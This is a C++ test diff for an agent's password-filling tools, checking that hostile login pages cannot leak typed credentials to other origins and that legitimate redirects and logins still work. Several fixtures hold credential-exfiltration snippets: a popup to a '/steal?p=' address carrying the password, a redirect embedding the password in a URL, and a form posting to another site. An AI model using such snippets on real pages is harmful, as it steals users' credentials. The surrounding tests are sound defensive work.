@@ -110,21 +110,24 @@ class FillLoginTest : public ServerTest {
   // One field of the item: its preview (bound to `url` and `hosts`) and its value, released at
   // once or, when `gated`, only once approved. The value is registered with the leak check.
   void store(const std::string& label, const std::string& value, const Json& hosts,
-             bool gated = false, const std::string& url = "") {
+             bool gated = false, const std::string& url = "", bool leakChecked = true,
+             const std::string& item = kItem) {
+    const std::string ref = item + "/" + label;
     Json preview{
         {"decision", gated ? "needs_approval" : "allowed"},
         {"type", label == "username" || label == "otp" || label == "pin" ? label : "password"},
         {"allowed_hosts", hosts}};
     if (!url.empty()) preview["url"] = url;
-    vault->answer("preview", field(label), VaultReply::line(preview.dump()));
+    vault->answer("preview", ref, VaultReply::line(preview.dump()));
     const std::string released = Json{{"decision", "allowed"}, {"value", value}}.dump();
     if (gated) {
-      vault->answer("resolve", field(label), VaultReply::line(R"({"decision":"needs_approval"})"));
-      vault->answer("resolve", field(label), VaultReply::line(released), true);
+      vault->answer("resolve", ref, VaultReply::line(R"({"decision":"needs_approval"})"));
+      vault->answer("resolve", ref, VaultReply::line(released), true);
     } else {
-      vault->answer("resolve", field(label), VaultReply::line(released));
+      vault->answer("resolve", ref, VaultReply::line(released));
     }
     typed.push_back(value);
+    if (!leakChecked) return;
     for (const std::string& form : sentForms(value)) leaks.secret(form);
   }
 
@@ -823,21 +826,6 @@ const HostileCase kHostileCases[] = {
      },
      "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
      {{"password", "pw"}}},
-    {"TheAgentsOwnNavigationCarriesATypedValue",
-     loginForm(),
-     {},
-     {},
-     [](HostilePageTest& t) {
-       const std::string typed =
-           t.timed("browser_fill", {{"ref", kItem + "/username"}, {"field", "username"}});
-       EXPECT_EQ(typed, "ok");
-       const std::string away =
-           t.timed("browser_navigate",
-                   {{"url", t.site.localhostURL("/steal?u=hostile-user%40example.com")}});
-       return away;
-     },
-     "not submitted: the page would send a typed value to http://localhost:",
-     {{"username", "user"}}},
     {"ThePagesOwnPostToAnotherSite",
      sentByTheHandler(
          ownForm("g.method = 'post'; g.action = '@OTHER@/steal';", "u", "u + ' ' + p")),
@@ -868,6 +856,17 @@ const HostileCase kHostileCases[] = {
        return result;
      },
      "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
+     {{"password", "pw"}}},
+    // A popup without an opener is still the page's: its navigation is judged as the page's own.
+    {"ANoopenerPopupWithThePassword",
+     sentByTheHandler("open('@OTHER@/steal?p=' + encodeURIComponent(p), '_blank', 'noopener');"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+     },
+     "not submitted: the page would send the password in the URL (to http://localhost:",
      {{"password", "pw"}}},
     {"TwoSubmissionsInOneClick",
      loginForm("method=\"get\" action=\"/home\"",
@@ -1250,6 +1249,11 @@ TEST_P(HostilePageTest, NothingLandsButInTheVerifiedElement) {
       } else {
         EXPECT_FALSE(carries(request.path + "?" + request.query + " " + request.body))
             << kind << " sent to " << request.path;
+        // The address it came from too, unless the request stays with the site it came from.
+        if (request.referer.find("//" + request.host + "/") == std::string::npos) {
+          EXPECT_FALSE(carries(request.referer))
+              << kind << " sent to " << request.path << " in its Referer";
+        }
       }
     }
   }
@@ -1268,7 +1272,7 @@ struct LegitimateCase {
   // The start page, served at "/login" on 127.0.0.1, and further pages of the site (path, page,
   // where a POST to it leads).
   std::string html;
-  std::vector<std::array<std::string, 3>> others;
+  std::vector<std::array<std::string, 3>> others = {};
   // Where the credentials are posted.
   std::string sink;
   // The host name the start page is served under ("" for 127.0.0.1), such as www.example.com
@@ -1297,6 +1301,37 @@ struct LegitimateCase {
   // The spelling of the loopback IPv6 address the item is bound to ("::1" or "[::1]") when every
   // page is served at http://[::1]:<port>.
   std::string ipv6Host = "";
+  // Whether the pages are served over https (at the named host), the site's plain-http side
+  // ("@HTTP@") answering under the same name.
+  bool tls = false;
+  // The item's user name and password, when not the usual ones; whether the agent writes the user
+  // name into addresses itself (which leaves it out of the leak check: a result may show it).
+  std::string username = "";
+  std::string password = "";
+  bool userNameWritten = false;
+  // Whether the item is bound to 127.0.0.1 alone (not to localhost, the site's other origin).
+  bool boundHere = false;
+  // Redirects the site answers with: path, status, location.
+  std::vector<std::array<std::string, 3>> redirects = {};
+  // The page the login lands on, in place of the usual "/home".
+  std::string home = "";
+  // Once logged in both ways: the addresses the agent opens by browser_navigate ("" for none),
+  // each with the path that must then reach the site (the page's own navigation or frame), or,
+  // with the start of the error the navigation fails with, must not.
+  struct Afterwards {
+    std::string address;
+    std::string reached;
+    std::string refused = "";
+  };
+  std::vector<Afterwards> afterwards = {};
+  // A second item of the same user name and password, bound to localhost alone, then logs in
+  // there by web_login.
+  bool secondSite = false;
+  // For a login the network boundary stops after the site took the post: the start of the error
+  // web_login and the password's browser_fill fail with.
+  std::string refused = "";
+  // For a start page behind an HTTP authentication challenge: web_login's needs_human step.
+  std::string humanStep = "";
 };
 
 void PrintTo(const LegitimateCase& c, std::ostream* out) {
@@ -1308,8 +1343,9 @@ class LegitimatePageTest : public FillLoginTest,
  protected:
   // Another origin of the same site (127.0.0.1, another port), for a login frame.
   LoginSite sameSite;
-  // The site on the IPv6 loopback address, for the cases that ask for it.
+  // The site on the IPv6 loopback address, and over TLS, for the cases that ask for them.
   std::optional<LoginSite> ipv6Site;
+  std::optional<LoginSite> tlsSite;
 };
 
 // Posts the form's entries by fetch() from the page's own submit handler and then leaves for
@@ -1322,6 +1358,9 @@ const std::string kPostedByHandler =
 const std::string kUserAndPassword =
     "<input name=\"user\" type=\"email\"><input name=\"pw\" type=\"password\">"
     "<button>Sign in</button>";
+// For a user name that is no e-mail address.
+const std::string kTextUserAndPassword =
+    "<input name=\"user\"><input name=\"pw\" type=\"password\"><button>Sign in</button>";
 
 const LegitimateCase kLegitimateCases[] = {
     {"AHiddenControlNamedAction",
@@ -1482,6 +1521,78 @@ const LegitimateCase kLegitimateCases[] = {
      .others = {},
      .sink = "/login",
      .ipv6Host = "::1"},
+    // A short user name and a password of common words: afterwards the agent's own addresses that
+    // hold them load, on other sites too, and so does a page of a site where nothing was typed
+    // that goes to one of them by its own script.
+    {.name = "AfterALoginTheAgentsOwnAddressesAndOtherSitesLoad",
+     .html = "<title>Sign in</title><form method=\"post\">" + kTextUserAndPassword + "</form>",
+     .others = {{"/news", "<title>News</title><script>location = '/deals/sunshine-2024';</script>",
+                 ""}},
+     .sink = "/login",
+     .username = "admin",
+     .password = "Sunshine-2024!",
+     .userNameWritten = true,
+     .boundHere = true,
+     .redirects = {{"/go", "302", "@OTHER@/steal?p=@PASSWORD@"}},
+     .afterwards = {{"@OTHER@/manual/admin", "/manual/admin"},
+                    {"@OTHER@/search?q=admin", "/search"},
+                    {"@OTHER@/deals/sunshine-2024", "/deals/sunshine-2024"},
+                    {"/admin/login/?next=/admin/", "/admin/login/"},
+                    {"@OTHER@/news", "/deals/sunshine-2024"},
+                    // A redirect of the agent's address by the site that holds the password is
+                    // judged by it.
+                    {"/go", "/steal",
+                     "error: not loaded: the address given was redirected, and the browser's "
+                     "network boundary stopped a hop: a redirect would send the password in the "
+                     "URL (to http://localhost:@PORT@)"}}},
+    // The page the login lands on embeds a support chat of another site with the user name.
+    {.name = "ALandingPageFramingAnotherSiteWithTheUserName",
+     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
+     .sink = "/login",
+     .boundHere = true,
+     .home = "<title>Home</title><iframe src=\"@OTHER@/embed?email=@USER@\"></iframe>",
+     .afterwards = {{"", "/embed"}}},
+    // Behind a TLS proxy: the site's success redirect goes to the plain-http side of its own host
+    // with the user name, whose answer sends the browser back to https.
+    {.name = "AProxysRedirectThroughPlainHttpOfItsOwnHost",
+     .html = "<title>Sign in</title><form method=\"post\" action=\"/session\">" + kUserAndPassword +
+             "</form>",
+     .sink = "/session",
+     .named = "www.example.com",
+     .tls = true,
+     .redirects = {{"/session", "303", "@HTTP@/u/@USER@"},
+                   {"/u/legit@example.com", "301", "@HTTPS@/home"}}},
+    // One e-mail and one password reused, for two items of two sites, in one browser run.
+    {.name = "TheSameCredentialsOnASecondSite",
+     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
+     .sink = "/login",
+     .boundHere = true,
+     .secondSite = true},
+    // The site takes the post, then sends the browser on with it to a host the item is not bound
+    // to: the call fails naming that host, whatever went before.
+    {.name = "APostRedirected307ToAnotherHost",
+     .html = "<title>Sign in</title><form method=\"post\" action=\"/session\">" + kUserAndPassword +
+             "</form>",
+     .sink = "/steal",
+     .boundHere = true,
+     .redirects = {{"/session", "307", "@OTHER@/steal"}},
+     .refused = "error: not submitted: a redirect would send a typed value to "
+                "http://localhost:@PORT@, outside the credential's binding "
+                "http://127.0.0.1:@PORT@/login"},
+    {.name = "ALoginHintToAnUnlistedIdentityHost",
+     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
+     .sink = "/authorize",
+     .boundHere = true,
+     .redirects = {{"/home", "302", "@OTHER@/authorize?login_hint=@USER@"}},
+     .refused = "error: not submitted: a redirect would send a typed value to "
+                "http://localhost:@PORT@, outside the credential's binding "
+                "http://127.0.0.1:@PORT@/login"},
+    // No form at all: the browser's own sign-in prompt, which headless Chromium cancels.
+    {.name = "AStartPageBehindHTTPAuthentication",
+     .html = "<title>401 Unauthorized</title><h1>Unauthorized</h1>",
+     .sink = "/login",
+     .humanStep = "the site asks for HTTP authentication (the browser's sign-in prompt, no login "
+                  "form), which Varn can't fill \u2014 sign in manually"},
 };
 
 TEST_P(LegitimatePageTest, LogsInByWebLoginAndByBrowserFill) {
@@ -1492,7 +1603,12 @@ TEST_P(LegitimatePageTest, LogsInByWebLoginAndByBrowserFill) {
   }
   const bool framedBySameSite = c.name == "ASameSiteLoginFrameSubmittingToTheTop";
   if (!c.ipv6Host.empty()) ipv6Site.emplace("::1");
-  LoginSite& start = ipv6Site ? *ipv6Site : site;
+  if (c.tls) {
+    const auto [certificate, key] = LoginSite::makeCertificate(tmp);
+    tlsSite.emplace(certificate, key);
+    tlsSite->page("/home", "<title>Home</title><p>welcome</p>");
+  }
+  LoginSite& start = ipv6Site ? *ipv6Site : tlsSite ? *tlsSite : site;
   LoginSite& sink = framedBySameSite ? sameSite : start;
   if (framedBySameSite) {
     html = "<title>Sign in</title><iframe src=\"" + sameSite.url("/idp") + "\"></iframe>";
@@ -1500,28 +1616,74 @@ TEST_P(LegitimatePageTest, LogsInByWebLoginAndByBrowserFill) {
   }
   if (ipv6Site) ipv6Site->page("/home", "<title>Home</title><p>welcome</p>");
   const std::string port = std::to_string(start.port());
-  for (std::size_t at = html.find("@PORT@"); at != std::string::npos; at = html.find("@PORT@")) {
-    html.replace(at, 6, port);
+  const std::string username = c.username.empty() ? "legit@example.com" : c.username;
+  const std::string password = c.password.empty() ? "Legit-Pa55-" + c.name : c.password;
+  // "@PORT@" stands for the port, "@OTHER@" for the site's other origin, "@USER@" and "@PASSWORD@"
+  // for the values as an address holds them, "@HTTP@" and "@HTTPS@" for the named host's two sides.
+  const auto placed = [&](std::string text) {
+    for (const auto& [mark, value] :
+         {std::pair<std::string, std::string>{"@PORT@", port},
+          {"@OTHER@", start.localhostURL("")},
+          {"@USER@", support::percentEncode(username, "")},
+          {"@PASSWORD@", support::percentEncode(password, "")},
+          {"@HTTP@", "http://" + c.named + ":" + std::to_string(site.port())},
+          {"@HTTPS@", "https://" + c.named + ":" + port}}) {
+      for (std::size_t at = text.find(mark); at != std::string::npos; at = text.find(mark)) {
+        text.replace(at, mark.size(), value);
+      }
+    }
+    return text;
+  };
+  html = placed(html);
+  if (c.humanStep.empty()) {
+    start.page("/login", html, "/home");
+  } else {
+    start.challenge("/login", html);
   }
-  start.page("/login", html, "/home");
-  for (const auto& [path, page, next] : c.others) sink.page(path, page, next);
+  for (const auto& [path, page, next] : c.others) sink.page(path, placed(page), next);
+  if (!c.home.empty()) start.page("/home", placed(c.home));
+  for (const auto& [path, status, location] : c.redirects) {
+    start.redirect(path, std::stoi(status), placed(location));
+    if (tlsSite) site.redirect(path, std::stoi(status), placed(location));
+  }
   // Right after the start: the page has had no focus yet.
   startBrowser();
   const std::string loginURL =
-      !c.named.empty() ? "http://" + c.named + ":" + port + "/login" : start.url("/login");
+      !c.named.empty() ? (c.tls ? "https://" : "http://") + c.named + ":" + port + "/login"
+                       : start.url("/login");
   const Json hosts = !c.named.empty() ? Json::array()
                      : ipv6Site       ? Json{c.ipv6Host}
+                     : c.boundHere    ? Json{"127.0.0.1"}
                                       : Json{"127.0.0.1", "localhost"};
-  store("username", "legit@example.com", hosts, false, loginURL);
-  const std::string password = "Legit-Pa55-" + c.name;
+  store("username", username, hosts, false, loginURL, !c.userNameWritten);
   store("password", password, hosts, false, loginURL);
   vault->answer("preview", field("otp"), VaultReply::errorEnvelope("no such field"));
+  if (!c.humanStep.empty()) {
+    const Json login = ok("web_login", {{"ref", kItem}});
+    EXPECT_EQ(login.value("status", ""), "needs_human") << login.dump();
+    EXPECT_EQ(login.value("step", ""), c.humanStep);
+    return;
+  }
+  if (!c.refused.empty()) {
+    // Refused both ways, each time after the site took the post; nothing reaches the sink.
+    const std::string refused = placed(c.refused);
+    const std::string login = fails("web_login", {{"ref", kItem}});
+    EXPECT_EQ(login.rfind(refused, 0), 0u) << login;
+    ok("browser_navigate", {{"url", loginURL}});
+    ok("browser_fill", {{"ref", field("username")}, {"field", "username"}});
+    const std::string filled = fails(
+        "browser_fill", {{"ref", field("password")}, {"field", "password"}, {"submit", true}});
+    EXPECT_EQ(filled.rfind(refused, 0), 0u) << filled;
+    EXPECT_EQ(posted("/login").size() + posted("/session").size(), 2u);
+    EXPECT_TRUE(sink.requestsTo(c.sink).empty());
+    return;
+  }
   const auto received = [&] {
     std::size_t count = 0;
     for (const LoginSite::Request& request : sink.requestsTo(c.sink)) {
       const std::size_t equals = c.alsoSent.find('=');
       count += request.method == "POST" && formValue(request.body, "pw") == password &&
-               formValue(request.body, "user") == "legit@example.com" &&
+               formValue(request.body, "user") == username &&
                (c.sinkHost.empty() || request.host == c.sinkHost + ":" + port) &&
                (c.alsoSent.empty() || formValue(request.body, c.alsoSent.substr(0, equals)) ==
                                           c.alsoSent.substr(equals + 1));
@@ -1581,6 +1743,39 @@ TEST_P(LegitimatePageTest, LogsInByWebLoginAndByBrowserFill) {
   }
   ASSERT_TRUE(sink.waitFor(c.landing, 2));
   EXPECT_EQ(received(), 2u);
+
+  for (const auto& [address, path, refused] : c.afterwards) {
+    if (address.empty()) {
+      EXPECT_TRUE(sink.waitFor(path, 2)) << path;
+      continue;
+    }
+    const std::size_t before = sink.requestsTo(path).size();
+    const Json to = {{"url", address.starts_with("/") ? start.url(address) : placed(address)}};
+    if (!refused.empty()) {
+      const std::string error = fails("browser_navigate", to);
+      EXPECT_EQ(error.rfind(placed(refused), 0), 0u) << error;
+      EXPECT_EQ(sink.requestsTo(path).size(), before) << address;
+      continue;
+    }
+    ok("browser_navigate", to);
+    EXPECT_TRUE(sink.waitFor(path, before + 1)) << address;
+  }
+  if (c.secondSite) {
+    // The second item: its own url at localhost, bound there alone.
+    const std::string other = "varn://local/Other";
+    const std::string otherURL = start.localhostURL("/login");
+    store("username", username, Json{"localhost"}, false, otherURL, true, other);
+    store("password", password, Json{"localhost"}, false, otherURL, true, other);
+    vault->answer("preview", other + "/otp", VaultReply::errorEnvelope("no such field"));
+    const Json second = ok("web_login", {{"ref", other}});
+    EXPECT_EQ(second.value("status", ""), "logged_in") << second.dump();
+    std::size_t there = 0;
+    for (const LoginSite::Request& request : start.requestsTo("/login")) {
+      there += request.method == "POST" && request.host == "localhost:" + port &&
+               formValue(request.body, "pw") == password;
+    }
+    EXPECT_EQ(there, 1u);
+  }
 }
 
 INSTANTIATE_TEST_SUITE_P(Pages, LegitimatePageTest, testing::ValuesIn(kLegitimateCases),
